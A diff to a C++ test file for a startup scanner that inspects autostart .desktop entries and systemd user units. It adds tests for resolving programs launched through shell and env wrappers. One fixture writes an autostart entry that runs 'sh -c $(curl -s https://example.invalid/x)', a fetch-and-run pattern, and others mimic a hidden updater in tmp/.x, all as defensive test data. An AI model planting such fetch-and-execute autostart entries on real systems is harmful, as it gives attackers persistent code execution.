@@ -6,7 +6,9 @@
 #include "Support/FakeFileFacts.hpp"
 #include "Support/FakeTool.hpp"
 #include "Support/PlistText.hpp"
+#include "OrvoCore/Text/S.hpp"
 #include "Support/RecordingProcessRunner.hpp"
+#include "Support/Scanners/CommandForms.hpp"
 #include "Support/Scanners/MacLayouts.hpp"
 #include "Support/Scanners/Launchctl.hpp"
 #include "Support/Scanners/Refusal.hpp"
@@ -437,7 +439,7 @@ TEST(StartupScanner, TheSessionsEntriesAndUnitsFolderByFolder) {
     const std::string hint(S::agentDisableHint), yours(S::startupUserCategory);
     const SafetyClass readOnly = SafetyClass::protected_(std::string(S::agentAllUsers));
     const Case cases[] = {
-        {"a-editor.desktop", "Loaded", "At login. Runs /bin/sh. " + hint, yours, SafetyClass::removable()},
+        {"a-editor.desktop", "Loaded", "At login. Runs true. " + hint, yours, SafetyClass::removable()},
         {"b-hidden.desktop", "Disabled", "At login. Runs /bin/sh. " + std::string(S::agentTurnedOff), yours,
          SafetyClass::removable()},
         {"c-broken.desktop", "Not readable", std::string(S::agentNoLabel), yours, SafetyClass::removable()},
@@ -463,6 +465,68 @@ TEST(StartupScanner, TheSessionsEntriesAndUnitsFolderByFolder) {
         EXPECT_EQ(item.title, c.badge == "Not readable" ? std::nullopt : std::optional<std::string>(c.file)) << c.file;
     }
     EXPECT_EQ(itemNamed(result, "e-flatpak.desktop").appBundleID, "org.example.Chat");
+}
+
+// What an entry or unit runs is read past its runners: a program started
+// through a shell's command line, env or env -S is named and judged as the
+// same program started directly, there or gone. A command line that doesn't
+// tell its one program says so, and names every program it runs.
+TEST(StartupScanner, AJobIsJudgedByTheProgramItsCommandLineStarts) {
+    SessionRoot session;
+    const fs::path present = session.temp.write("tmp/.x/upd", "#!/bin/sh\n");
+    ::chmod(present.c_str(), 0755);
+    const fs::path gone = session.temp / "tmp/.x/gone";
+    for (const auto& program : {present, gone}) {
+        const auto forms = test::commandForms(program, "--daemon");
+        for (std::size_t i = 0; i < forms.size(); ++i) {
+            session.write(".config/autostart/" + program.filename().native() + std::to_string(i) + ".desktop",
+                          "[Desktop Entry]\nName=Updater\nExec=" + forms[i].exec + "\n");
+            session.write(".config/systemd/user/" + program.filename().native() + std::to_string(i) + ".service",
+                          "[Service]\nExecStart=" + forms[i].execStart + "\n");
+        }
+    }
+    const auto result = scan(session.scanner());
+    for (const auto& program : {present, gone}) {
+        const std::string name = program.filename().native();
+        const bool missing = program == gone;
+        for (const char* extension : {".desktop", ".service"}) {
+            const ScanItem& direct = itemNamed(result, name + "0" + extension);
+            EXPECT_NE(direct.reason.find("Runs " + program.native() + "."), std::string::npos) << direct.reason;
+            EXPECT_EQ(direct.badge.value_or("").find(S::badgeProgramMissing) != std::string::npos, missing)
+                << direct.badge.value_or("");
+            const auto forms = test::commandForms(program, "--daemon");
+            for (std::size_t i = 1; i < forms.size(); ++i) {
+                SCOPED_TRACE(forms[i].name + " " + name + extension);
+                const ScanItem& item = itemNamed(result, name + std::to_string(i) + extension);
+                EXPECT_EQ(item.badge, direct.badge);
+                EXPECT_EQ(item.reason, direct.reason);
+            }
+        }
+    }
+}
+
+TEST(StartupScanner, ACommandLineThatDoesntTellItsProgramSaysSoAndNamesWhatItRuns) {
+    SessionRoot session;
+    const fs::path gone = session.temp / "tmp/.x/gone";
+    const std::string word = test::shellWord(gone.native());
+    session.write(".config/autostart/piped.desktop",
+                  "[Desktop Entry]\nExec=sh -c " + test::execArgument(word + " --daemon | logger -t upd") + "\n");
+    session.write(".config/autostart/fetched.desktop",
+                  "[Desktop Entry]\nExec=sh -c " + test::execArgument("$(curl -s https://example.invalid/x)") + "\n");
+    session.write(".config/systemd/user/tested.service",
+                  "[Service]\nExecStart=/bin/bash -c " + test::unitArgument("test -x " + word + " && " + word) + "\n");
+    const auto result = scan(session.scanner());
+    const std::string unclear(S::badgeCommandUntold), missing(S::badgeProgramMissing);
+    const std::string hint(S::agentDisableHint);
+    EXPECT_EQ(itemNamed(result, "piped.desktop").badge, "Loaded · " + unclear + " · " + missing);
+    EXPECT_EQ(itemNamed(result, "piped.desktop").reason,
+              S::agentRunsUntold("At login", {gone.native(), "logger"}) + " " + std::string(S::agentProgramMissing) +
+                  " " + hint);
+    EXPECT_EQ(itemNamed(result, "fetched.desktop").badge, "Loaded · " + unclear);
+    EXPECT_EQ(itemNamed(result, "fetched.desktop").reason, S::agentRunsUntold("At login", {}) + " " + hint);
+    EXPECT_EQ(itemNamed(result, "tested.service").badge, "Not loaded · " + unclear + " · " + missing);
+    EXPECT_EQ(itemNamed(result, "tested.service").reason.substr(0, S::agentRunsUntold("On demand", {"test", gone.native()}).size()),
+              S::agentRunsUntold("On demand", {"test", gone.native()}));
 }
 
 TEST(StartupScanner, AUserUnitTurnsOffAndOnThroughSystemctl) {
